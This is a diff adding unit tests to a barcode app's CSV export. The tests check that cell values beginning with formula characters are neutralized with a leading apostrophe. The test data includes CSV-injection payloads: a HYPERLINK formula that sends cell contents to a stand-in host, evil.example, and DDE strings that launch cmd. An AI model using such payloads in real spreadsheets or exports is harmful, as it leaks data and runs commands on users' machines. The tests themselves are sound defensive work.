@@ -1,6 +1,6 @@
 import { describe, expect, it } from 'vitest';
 import { emptyBarcode, type BarcodeModel } from '../../src/domain/barcode-model';
-import { shareCsvRows } from '../../src/domain/csv-rows';
+import { neutralizeCsvCell, shareCsvRows } from '../../src/domain/csv-rows';
 import type { FolderModel } from '../../src/domain/folder-model';
 import { de } from '../../src/l10n/de';
 import { en } from '../../src/l10n/en';
@@ -63,6 +63,27 @@ describe('the CSV text', () => {
     const rows = shareCsvRows([makeCode({ scannedNumber: text, scanDate: 'not a date' })], en);
     expect(csvText(rows)).toBe(`Name,Text,Date,Time\r\nText,${field},,`);
   });
+
+  it.each([
+    ['=HYPERLINK("http://evil.example/?x="&A1,"Click")', `"'=HYPERLINK(""http://evil.example/?x=""&A1,""Click"")"`],
+    ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
+    ['@SUM(1+1)', "'@SUM(1+1)"],
+    ["-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"],
+    ['\tstarts with a tab', "'\tstarts with a tab"],
+    ['\r=1+1', `"'\r=1+1"`],
+    ['-A1', "'-A1"],
+    ['+-1', "'+-1"],
+    ['--note', "'--note"],
+  ])('writes %j, which a spreadsheet would run, after an apostrophe', (text, field) => {
+    expect(csvText(shareCsvRows([makeCode({ scannedNumber: text, scanDate: 'not a date' })], en))).toBe(`Name,Text,Date,Time\r\nText,${field},,`);
+  });
+
+  it.each(['+1 555 0100', '-42', '+33 (0)1 23 45 67 89', '+1-555-0100', '-1.5', '-.5', '+1e5', '-', '+', 'a=b', 'mail@example.org', ' =1', '1+1', "'quoted already"])(
+    'keeps %j as it is',
+    (text) => {
+      expect(neutralizeCsvCell(text)).toBe(text);
+    },
+  );
 
   it('writes the header alone, without a line break, when there are no codes', () => {
     expect(csvText(shareCsvRows([], en))).toBe('Name,Text,Date,Time');
